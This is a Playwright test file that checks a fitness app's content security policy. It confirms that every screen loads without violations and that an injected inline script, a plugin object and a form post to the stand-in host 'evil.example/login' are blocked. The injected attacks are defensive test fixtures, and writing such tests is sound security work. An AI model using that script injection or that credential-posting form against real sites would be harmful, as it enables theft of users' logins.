import { expect, type Page, test } from "@playwright/test";

// The built page runs under its content security policy: every screen works without a single
// violation, and what the policy is there for is refused.

async function recordViolations(page: Page) {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener("securitypolicyviolation", (event) => {
      seen.push(`${event.violatedDirective} ${event.blockedURI}`);
    });
  });
  return () => page.evaluate(() => (window as unknown as { violations: string[] }).violations);
}

test("every screen draws without a policy violation", async ({ page }) => {
  const violations = await recordViolations(page);
  await page.goto("/");
  await expect(page.locator("head meta[http-equiv='Content-Security-Policy']")).toHaveCount(1);
  for (const [path, shown] of [
    ["/#/", ".appBottomMenu"],
    ["/#/wods", ".wod-title"],
    ["/#/timer", "[role=timer]"],
    ["/#/statistic", ".logs-title"],
    ["/#/articles", ".article-entry"],
    ["/#/jerk", ".blog-post"],
    ["/#/nutrition", ".category-list"],
    ["/#/settings", "main h1"],
    ["/#/exercise/1", ".appHeader"],
  ] as const) {
    await page.goto(path);
    await expect(page.locator(shown).first()).toBeVisible();
  }
  await page.goto("/#/articles");
  await page.locator(".article-entry").first().click();
  await expect(page.locator(".article-reader-title")).toBeVisible();
  expect(await violations()).toEqual([]);
});

test("an inline script, a plugin and a form post are refused", async ({ page }) => {
  const violations = await recordViolations(page);
  const posted: string[] = [];
  await page.context().route("https://evil.example/**", (route) => {
    posted.push(route.request().url());
    return route.abort();
  });
  await page.goto("/#/settings");
  await expect(page.locator("main h1")).toBeVisible();
  const ran = await page.evaluate(async () => {
    const record = window as unknown as { inlineRan?: boolean };
    const script = document.createElement("script");
    script.textContent = "window.inlineRan = true";
    document.body.append(script);
    const plugin = document.createElement("object");
    plugin.data = "/favicon.ico";
    document.body.append(plugin);
    const form = document.createElement("form");
    form.action = "https://evil.example/login";
    form.method = "post";
    document.body.append(form);
    form.submit();
    await new Promise((resolve) => setTimeout(resolve, 100));
    return record.inlineRan === true;
  });
  expect(ran).toBe(false);
  await expect
    .poll(async () => (await violations()).map((line) => line.split(" ")[0]))
    .toEqual(expect.arrayContaining(["script-src-elem", "object-src", "form-action"]));
  expect(posted).toEqual([]);
});
